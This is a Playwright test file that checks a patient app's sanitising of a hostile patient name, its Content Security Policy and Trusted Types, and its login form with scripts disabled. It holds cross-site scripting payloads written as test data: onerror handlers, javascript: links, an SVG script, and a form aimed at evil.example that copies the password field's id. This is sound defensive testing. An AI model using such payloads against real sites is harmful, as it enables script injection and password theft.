/*
 * Runs the app in a browser and checks that markup in a patient's name stays inert, that the
 * document's policy refuses injected scripts, and that the login form gives nothing away while its
 * script is not running. The first two tests share watch, which has to be called before startApp
 * because its recorder is installed as an init script; the function it returns reads the record
 * later. Changed service answers and changed HTML come from routes, which also have to stand
 * before the load they alter. The last group uses no recorder, since page scripts are off there,
 * and judges by requests and console messages instead.
 */
import type { Page } from '@playwright/test';
import { buildSettings } from '../scripts/build-settings.ts';
import {
  chooseFromMenu,
  expect,
  expectPage,
  openMenu,
  operationGlob,
  patientWhere,
  plainPatient,
  sideMenu,
  signIn,
  startApp,
  test,
} from './support';

const ana = patientWhere(plainPatient);

interface Watched {
  /** Directives the page reported as violated. */
  violations: string[];
  /**
   * Stays undefined unless a payload ran. The payloads that set it write different values, so a
   * failing comparison tells which one got through.
   */
  pwned: unknown;
  /** Addresses handed to window.open: the web's way to the system browser. */
  opened: string[];
}

/** Records policy violations, attempts to open windows, and the flag any injected script would set. */
async function watch(page: Page): Promise<() => Promise<Watched>> {
  // An init script runs in each new document before the page's own scripts, so the listener and
  // the replaced window.open are in place first. A reload would begin with fresh, empty arrays.
  await page.addInitScript(() => {
    const violations: string[] = [];
    const opened: string[] = [];
    // Defined without writable or configurable, so page code can neither reassign nor delete the
    // property, while the arrays inside it can still grow.
    Object.defineProperty(window, '__watched', { value: { violations, opened } });
    document.addEventListener('securitypolicyviolation', (event) =>
      violations.push(event.effectiveDirective),
    );
    // Returning null looks to the caller like a blocked window, and nothing opens during the test.
    // String(url) records a URL object as its address.
    window.open = (url?: string | URL) => {
      opened.push(String(url));
      return null;
    };
  });
  // Each call takes a snapshot, because evaluate serialises its result for the test process.
  // Violations reported later appear only in a further call, which is why the second test calls
  // this again inside its poll.
  return () =>
    page.evaluate(() => {
      const watched = (window as unknown as { __watched: Omit<Watched, 'pwned'> }).__watched;
      const pwned = (window as unknown as { __pwned?: unknown }).__pwned;
      return { violations: [...watched.violations], opened: [...watched.opened], pwned };
    });
}

/**
 * The pieces try different routes: a false menu entry, inline handlers, foreign loads, styles that
 * hide or cover the page, ids that repeat the app's own, script addresses and an embedded frame.
 * The bold element and the plain link are expected to survive, which shows that the name was
 * cleaned and not simply dropped.
 */
const hostileName = [
  '<b>Ana</b> Souza',
  '<button class="menu-entrada" data-url="javascript:window.__pwned=1//.html">Entrada falsa</button>',
  '<img src="x" onerror="window.__pwned=2">',
  '<img src="https://evil.example/pixel.png">',
  '<link rel="stylesheet" href="https://evil.example/s.css">',
  '<style>body{display:none!important}</style>',
  '<span style="position:fixed;inset:0;z-index:99999;background:red">cobre</span>',
  '<form id="mainMenu" action="https://evil.example/"><input id="txtSenha" name="txtSenha"></form>',
  '<a href="javascript:window.__pwned=3">toque</a>',
  '<a href="https://sorrivia.example/">site</a>',
  '<svg><script>window.__pwned=4</script></svg>',
  '<iframe src="https://evil.example/"></iframe>',
].join(' ');

test('hostile markup in the patient name runs nothing, loads nothing and wires nothing', async ({ page }) => {
  const watched = await watch(page);
  const origin = new URL(test.info().project.use.baseURL ?? '').origin;
  const foreign: string[] = [];
  page.on('request', (request) => {
    const url = new URL(request.url());
    // A data: address has an opaque origin and would fail the comparison, although it fetches
    // nothing from another host.
    if (url.protocol !== 'data:' && url.origin !== origin) foreign.push(request.url());
  });
  const dialogs: string[] = [];
  // Once a dialog listener is registered, Playwright stops dismissing dialogs by itself. Without
  // the dismissal here a dialog would block the page.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  for (const operation of ['ConectarPacienteApp', 'RetornarDadosPaciente']) {
    await page.route(operationGlob(operation), async (route) => {
      const response = await route.fetch();
      // NOME comes after the spread, so it alone replaces the real value. Passing response keeps
      // the original status and headers.
      await route.fulfill({ response, json: { ...(await response.json()), NOME: hostileName } });
    });
  }

  await startApp(page);
  // Taken before sign-in, this is the baseline for the count near the end: an injected entry that
  // kept its data-url would raise it.
  const entries = await sideMenu(page).locator('[data-url]').count();
  // The wait begins before sign-in, since one begun afterwards could miss an answer that had
  // already arrived.
  const registered = page.waitForResponse(operationGlob('CreateRegistationId'));
  await signIn(page, ana);
  await expectPage(page, 'indexPage');
  // The push set-up's request shows the loading indicator over the page until it is answered.
  await registered;
  await expect(page.getByRole('progressbar')).toBeHidden();
  const name = page.locator('#nomePacienteMenu');
  await expect(name.locator('b')).toHaveText('Ana');
  await expect(page.locator('#dados-paciente [data-column-bind="NOME"] b')).toHaveText('Ana');
  // The page is neither hidden nor covered.
  expect(await page.evaluate(() => document.elementFromPoint(180, 400)?.closest('#indexPage') !== null)).toBe(
    true,
  );

  // What is left of the markup in the menu header acts as text, and its link leaves the app.
  await openMenu(page);
  await name.getByText('Entrada falsa').click();
  await name.getByText('toque').click();
  await name.getByRole('link', { name: 'site' }).click();
  await expectPage(page, 'indexPage');

  const captions = await sideMenu(page)
    .locator('button')
    .evaluateAll((buttons) =>
      buttons
        .filter((button) => !button.closest('[hidden]'))
        .map((button) => button.textContent?.trim() ?? ''),
    );
  expect(captions).not.toContain('Entrada falsa');
  // "Sair" is kept for last, because signing out would leave no menu for the remaining captions.
  for (const caption of captions.filter((caption) => caption !== 'Sair')) {
    await chooseFromMenu(page, caption);
    await expect(page.locator('[data-role="page"]:visible')).toHaveCount(1);
  }
  expect(await sideMenu(page).locator('[data-url]').count()).toBe(entries);
  await chooseFromMenu(page, 'Sair');
  await expectPage(page, 'loginPage');

  await expect(page.locator('[id="txtSenha"]')).toHaveCount(1);
  await expect(page.locator('[name="txtSenha"], #mainMenu form, form#mainMenu')).toHaveCount(0);
  const { violations, opened, pwned } = await watched();
  // The markup's own link, and the chat page that the menu's "Chat" opens; nothing else.
  expect([opened, pwned]).toEqual([['https://sorrivia.example/', buildSettings().urlZendesk], undefined]);
  // Chromium checks the policy already while the hostile markup is parsed for sanitising, and refuses its
  // inline handlers and styles there; any other violation would be the app itself tripping over it.
  const whileParsing = ['script-src-attr', 'style-src-attr', 'style-src-elem'];
  expect(violations.filter((directive) => !whileParsing.includes(directive))).toEqual([]);
  expect([foreign, dialogs]).toEqual([[], []]);
});

test('the policy blocks injected scripts: inline in the document, through script sinks and addresses', async ({
  page,
}) => {
  const watched = await watch(page);
  await page.route('/', async (route) => {
    const response = await route.fetch();
    // The script goes into the served HTML, so it meets the policy while the document is parsed
    // and not through a DOM call.
    const html = (await response.text()).replace(
      '</head>',
      '<script>window.__pwned = "inline"</script></head>',
    );
    await route.fulfill({ response, body: html });
  });
  await startApp(page);
  const outcomes = await page.evaluate(() => {
    const attempts: Record<string, () => void> = {
      'a script element with text': () => {
        // Appending a string creates a text node without passing a script sink, so nothing throws.
        // The refusal comes when the connected element is about to run.
        const script = document.createElement('script');
        script.append('window.__pwned = "text"');
        document.head.append(script);
      },
      'a script text set directly': () => {
        // The element is never attached: the assignment itself is the sink and throws.
        document.createElement('script').textContent = 'window.__pwned = "textContent"';
      },
      'markup with a handler': () =>
        document.body.insertAdjacentHTML('beforeend', '<img src="x" onerror="window.__pwned = \'handler\'">'),
      'a handler attribute': () => document.body.setAttribute('onclick', 'window.__pwned = "attribute"'),
      'a foreign script': () => {
        document.createElement('script').src = 'https://evil.example/x.js';
      },
      'a worker from data': () => new Worker('data:text/javascript,self.close()'),
      'a javascript: address': () => location.assign('javascript:window.__pwned = "address"'),
    };
    // Each attempt is caught separately, so one refusal does not stop the rest. "went on" means
    // only that nothing was thrown; whether the script was refused shows in the violations and in
    // pwned.
    return Object.entries(attempts).map(([attempt, run]) => {
      try {
        run();
        return [attempt, 'went on'];
      } catch (error) {
        return [attempt, error instanceof Error ? error.name : String(error)];
      }
    });
  });
  expect(Object.fromEntries(outcomes)).toEqual({
    'a script element with text': 'went on',
    'a script text set directly': 'TypeError',
    'markup with a handler': 'TypeError',
    'a handler attribute': 'TypeError',
    'a foreign script': 'TypeError',
    'a worker from data': 'TypeError',
    'a javascript: address': 'went on',
  });
  // Two inline scripts refused (the document's and the address), the rest at their sinks.
  await expect
    .poll(async () => (await watched()).violations.sort())
    .toEqual([...Array(6).fill('require-trusted-types-for'), 'script-src-elem', 'script-src-elem']);
  // The poll has already waited for the javascript: address, which is handled asynchronously. Read
  // earlier, an undefined value would prove little.
  expect((await watched()).pwned).toBeUndefined();
  await expectPage(page, 'loginPage');
});

test.describe('the login form before its script runs', () => {
  test.use({ javaScriptEnabled: false });

  // In the first run the policy refuses the submission. In the second the form does navigate, and
  // only its markup can keep the fields out of the address.
  for (const { policy, strip } of [
    { policy: 'with the document policy', strip: false },
    { policy: 'without it, by its markup alone', strip: true },
  ]) {
    test(`Enter sends neither code nor password, ${policy}`, async ({ page }) => {
      if (strip) {
        await page.route('/', async (route) => {
          const response = await route.fetch();
          const html = (await response.text()).replace(
            /<meta http-equiv="Content-Security-Policy"[^>]*>/,
            '',
          );
          await route.fulfill({ response, body: html });
        });
      }
      await page.goto('/');
      // Listening starts after the first load, so that load is not counted and the expected
      // navigations are 0 or 1.
      const sent: string[] = [];
      const navigations: string[] = [];
      page.on('request', (request) => {
        sent.push(request.url());
        if (request.isNavigationRequest()) navigations.push(request.url());
      });
      await page.locator('#txtCodigo').fill(String(ana.code));
      await page.locator('#txtSenha').fill(ana.password);
      // Either the submission is refused, which the browser reports, or it leaves as a navigation.
      const submitted = strip
        ? page.waitForRequest((request) => request.isNavigationRequest())
        : page.waitForEvent('console', (message) => message.text().includes("form-action 'none'"));
      await page.locator('#txtSenha').press('Enter', { noWaitAfter: true });
      await submitted;
      for (const url of [...sent, page.url()]) {
        const query = new URL(url).searchParams;
        // The address stands on both sides only so that a failure prints it.
        expect([url, query.has('codigo'), query.has('senha')]).toEqual([url, false, false]);
        // The bare text is sought too, in case the password travels under another parameter name.
        expect(url).not.toContain(ana.password);
      }
      expect(navigations).toHaveLength(strip ? 1 : 0);
    });
  }
});
